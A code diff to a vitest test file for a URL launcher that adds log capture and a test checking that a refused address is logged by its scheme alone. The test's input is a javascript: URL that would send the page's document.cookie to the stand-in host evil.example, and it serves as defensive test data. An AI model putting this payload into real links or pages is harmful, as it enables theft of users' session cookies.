@@ -1,5 +1,8 @@
 import { describe, expect, it } from 'vitest';
+import { captureLogs } from '../../../test/capture-logs.ts';
 import { TestUrlLauncher } from './index.ts';
+
+const logs = captureLogs();
 
 describe('UrlLauncher', () => {
   it.each([
@@ -15,5 +18,11 @@ describe('UrlLauncher', () => {
     const launcher = new TestUrlLauncher();
     expect(await launcher.openExternal(url)).toBe(opened);
     expect(launcher.opened).toEqual(opened ? [url] : []);
+  });
+
+  it('logs a refused address by its scheme alone', async () => {
+    const launcher = new TestUrlLauncher();
+    await launcher.openExternal('javascript:location="https://evil.example/?"+document.cookie');
+    expect(logs.messages()).toEqual(['【URLランチャー】開かないURL: javascript:']);
   });
 });
